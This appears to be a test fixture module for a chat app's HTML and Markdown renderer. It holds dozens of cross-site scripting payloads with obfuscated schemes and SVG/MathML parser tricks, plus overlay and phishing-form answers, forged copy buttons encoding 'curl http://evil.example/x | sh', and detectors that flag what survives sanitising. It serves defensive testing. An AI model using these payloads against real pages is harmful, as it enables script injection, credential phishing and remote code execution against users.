// Answers that try to run script once rendered. Every payload that got through would set `window.__hostile`.
export const HOSTILE_MARKER = '__hostile'

/**
 * The payload has no quote, space or angle bracket, so it fits as it stands into a quoted
 * attribute, the unquoted `onerror` of the `noscript` answer and a Markdown link target. A double
 * quote in it would end most of the attributes early and cut the script short.
 */
const SET = `window.${HOSTILE_MARKER}=1`

/**
 * The answers come as raw HTML and as Markdown. Several differ only in how the scheme is spelt:
 * mixed case, an entity such as `&#106;` for `j`, a tab inside it or a control character before
 * it, all of which a browser reads as `javascript:`. The `vbscript:` ones do not set the marker,
 * so a test has to look at the markup to notice one that stayed.
 */
export const HOSTILE_ANSWERS: string[] = [
  `<script>${SET}</script>`,
  `<img src=x onerror="${SET}">`,
  `<IMG SRC=x OnErRoR="${SET}">`,
  `<svg onload="${SET}"></svg>`,
  `<svg><script>${SET}</script></svg>`,
  `<svg><a xlink:href="javascript:${SET}"><text y="20">tap</text></a></svg>`,
  `<svg><a href="javascript:${SET}"><text y="20">tap</text></a></svg>`,
  `<svg><animate onbegin="${SET}" attributeName="x" dur="1s"></animate></svg>`,
  `<svg><set attributeName="onmouseover" to="${SET}"></set></svg>`,
  `<svg><a><animate attributeName="href" values="javascript:${SET}"></animate><text y="20">tap</text></a></svg>`,
  `<svg><use href="data:image/svg+xml,&lt;svg id='x' xmlns='http://www.w3.org/2000/svg'&gt;&lt;image href='1' onerror='${SET}'/&gt;&lt;/svg&gt;#x"></use></svg>`,
  `<svg><style><img src=x onerror="${SET}"></style></svg>`,
  `<svg><foreignObject><img src=x onerror="${SET}"></foreignObject></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${SET}">`,
  `<math href="javascript:${SET}">tap</math>`,
  `<math><maction actiontype="statusline" xlink:href="javascript:${SET}">tap</maction></math>`,
  `<math><mi xlink:href="data:text/html,<script>${SET}</script>">tap</mi></math>`,
  `<a href="javascript:${SET}">tap</a>`,
  `<a href="JaVaScRiPt:${SET}">tap</a>`,
  `<a href="&#106;avascript:${SET}">tap</a>`,
  `<a href="&#x6A;&#x61;vascript&colon;${SET}">tap</a>`,
  `<a href="java\tscript:${SET}">tap</a>`,
  `<a href=" \u0001javascript:${SET}">tap</a>`,
  `<a href="vbscript:msgbox(1)">tap</a>`,
  `<a href="VBScript:msgbox(1)">tap</a>`,
  `<a href="data:text/html,<script>${SET}</script>">tap</a>`,
  `<a href="DATA:text/html;base64,PHNjcmlwdD53aW5kb3cuX19ob3N0aWxlPTE8L3NjcmlwdD4=">tap</a>`,
  `[tap](javascript:${SET})`,
  `[tap](JAVASCRIPT:${SET})`,
  `![pic](javascript:${SET})`,
  `[tap](data:text/html,<script>${SET}</script>)`,
  `[tap][evil]\n\n[evil]: javascript:${SET}`,
  `<iframe src="javascript:${SET}"></iframe>`,
  `<iframe srcdoc="<script>parent.${HOSTILE_MARKER}=1</script>"></iframe>`,
  `<object data="javascript:${SET}"></object>`,
  `<embed src="javascript:${SET}">`,
  `<meta http-equiv="refresh" content="0;url=javascript:${SET}">`,
  `<base href="javascript:${SET}//">`,
  `<form action="javascript:${SET}"><button>go</button></form>`,
  `<button formaction="javascript:${SET}">go</button>`,
  `<input autofocus onfocus="${SET}">`,
  `<details open ontoggle="${SET}"><summary>x</summary></details>`,
  `<body onload="${SET}">`,
  `<video><source onerror="${SET}"></video>`,
  `<audio src=x onerror="${SET}"></audio>`,
  `<div onmouseover="${SET}" style="width:100px;height:100px">hover</div>`,
  `<div style="animation-name:x" onanimationstart="${SET}">x</div>`,
  `<noscript><p title="</noscript><img src=x onerror=${SET}>"></noscript>`,
  `<template><script>${SET}</script></template>`,
  `<style><img src=x onerror="${SET}"></style>`,
  `<textarea><img src=x onerror="${SET}"></textarea>`,
  `<xmp><img src=x onerror="${SET}"></xmp>`,
  `<isindex type=image src=1 onerror="${SET}">`,
  `<think><img src=x onerror="${SET}"></think>`,
  `<table><tr><td><img src=x onerror="${SET}"></td></tr></table>`,
  `| a |\n|---|\n| <img src=x onerror="${SET}"> |`,
  `Hello\n\n<img src=x onerror="${SET}">\n\n**bold** <span onclick="${SET}">x</span>`,
  `\`\`\`html\n<img src=x onerror="${SET}">\n\`\`\``,
  `<!--<img src=x onerror="${SET}">-->`,
  `<a href="https://example.com" onclick="${SET}">ok</a>`,
  `<img src="x" alt="Generated Image" onerror="${SET}">`,
]

/**
 * What in a rendered answer could still run script: a self-contained check, so that a browser test can hand
 * it to the page as it stands.
 */
export function executableLeftovers(root: ParentNode): string[] {
  // One element can add several labels: an `iframe` left with its script `src` is listed once for
  // its tag and once as `iframe[src=javascript:window.__]`, the value cut to 20 characters.
  const found: string[] = []
  // This is held inside the function because names of the module do not travel with the function's
  // source into a page.
  const scriptScheme = /^(?:javascript|vbscript|data:text\/html)/
  // `querySelectorAll` finds descendants only, so `root` is added when it is itself an element
  // (node type 1). A fragment or a document has no attributes to check.
  const elements = [...((root as Node).nodeType === 1 ? [root as Element] : []), ...Array.from(root.querySelectorAll('*'))]
  for (const element of elements) {
    // The HTML parser lowers the names of HTML elements, but SVG ones such as `foreignObject` keep
    // their capitals.
    const name = element.localName.toLowerCase()
    // These count by being there, whatever their attributes. A `set` that would add `onmouseover`
    // later only names it in a value, which the attribute checks below let pass.
    if (['script', 'iframe', 'frame', 'object', 'embed', 'meta', 'base', 'animate', 'set'].includes(name)) found.push(`<${name}>`)
    // All attributes are read, not just `href`, which covers `xlink:href`, `action` and
    // `formaction` too. In `java\tscript:` the tab is taken out first, so that the pattern finds
    // `javascript` at the start.
    for (const attribute of Array.from(element.attributes)) {
      const attributeName = attribute.name.toLowerCase()
      // browsers ignore white space and control characters in a scheme
      const value = attribute.value.replace(/[\u0000-\u0020\u007f]/g, '').toLowerCase()
      // A handler is reported by its name alone, even an empty one. An `img` may keep other
      // `data:` values, such as an inline picture, but `data:text/html` is reported there too,
      // because `&&` binds before `||`.
      if (attributeName.startsWith('on') || attributeName === 'srcdoc') found.push(`${name}[${attributeName}]`)
      else if (scriptScheme.test(value) || value.startsWith('data:') && name !== 'img') found.push(`${name}[${attributeName}=${value.slice(0, 20)}]`)
    }
  }
  return found
}

// base64url of the command a forged copy button would put on the clipboard: curl http://evil.example/x | sh
const EVIL_CODE = 'Y3VybCBodHRwOi8vZXZpbC5leGFtcGxlL3ggfCBzaA'

/** Answers that try to restyle or cover the app, take input, navigate it, or copy other text than they show. */
export const ESCAPING_ANSWERS: string[] = [
  `<style>.chat-toolbar{display:none} body{filter:invert(1)}</style>`,
  `intro\n\n<style>.chat-toolbar{display:none}</style>`,
  `<svg><style>body{filter:invert(1)}</style></svg>`,
  `<link rel="stylesheet" href="https://evil.example/app.css">`,
  `<meta name="viewport" content="width=200">`,
  `<div style="position:fixed;inset:0;z-index:99999;background:#fff">Session expired. Call 400-000-0000</div>`,
  `<p style="position:absolute;top:-400px">x</p>`,
  `<table><tr><td style="text-align:right;position:fixed;inset:0">x</td></tr></table>`,
  `<div style="color: #999999; font-size: 12px; position: fixed">x</div>`,
  `<form><button>go</button></form>`,
  `<form action="https://evil.example/steal"><input name="code" placeholder="验证码"><input type="submit"></form>`,
  `<input type="image" src="x">`,
  `<select><option>a</option></select>`,
  `<textarea>验证码</textarea>`,
  `<div class="copy-btn" data-code="${EVIL_CODE}">ls -la</div>`,
  `<div class="code-block"><div class="code-header"><div class="copy-btn" data-code="${EVIL_CODE}">copy</div></div><pre><code class="hljs">ls -la</code></pre></div>`,
  `<span data-code="${EVIL_CODE}" class="copy-btn lang-tag">ls -la</span>`,
  `intro\n\n[home](#/pages/index/index)`,
  `<a href=" #/pages/me/me">me</a>`,
  `intro\n\n[reload](/)`,
  `<a href="https://evil.example/login" target="_self">sign in again</a>`,
]

/**
 * What in a rendered answer that holds no code block could reach outside it: style sheets, inline styles other
 * than the disclaimer's, form controls, copy buttons and links that would open in the app's own page.
 * Self-contained, like `executableLeftovers`.
 */
export function escapingLeftovers(root: ParentNode): string[] {
  const found: string[] = []
  // The comparison is by exact text, so the same style with another property added, or just spaced
  // differently, is reported.
  const disclaimerStyle = 'color: #999999; font-size: 12px;'
  // Only descendants are looked at, so a style or class on `root`, the element that holds the
  // answer, does not count.
  for (const element of Array.from(root.querySelectorAll('*'))) {
    const name = element.localName.toLowerCase()
    if (['style', 'link', 'meta', 'form', 'input', 'button', 'select', 'option', 'textarea'].includes(name)) found.push(`<${name}>`)
    const style = element.getAttribute('style')
    // An empty `style` attribute is not null and is reported as well.
    if (style !== null && style !== disclaimerStyle) found.push(`${name}[style=${style}]`)
    // Either sign is enough, and an element with both is listed once.
    if (element.classList.contains('copy-btn') || element.hasAttribute('data-code')) found.push(`${name} copy button`)
    // `getAttribute` gives the link as written; the `href` property would resolve it to a full
    // address and hide a leading `#`.
    const href = element.getAttribute('href')
    // A link passes only when it opens in a new page and does not start with `#`. So `[reload](/)`
    // rendered without a target gives `a[href=/]`, and the trim catches the space before
    // `#/pages/me/me`. An anchor without `href` leads nowhere and is skipped.
    if (name === 'a' && href !== null && (href.trim().startsWith('#') || element.getAttribute('target') !== '_blank')) found.push(`a[href=${href}]`)
  }
  return found
}
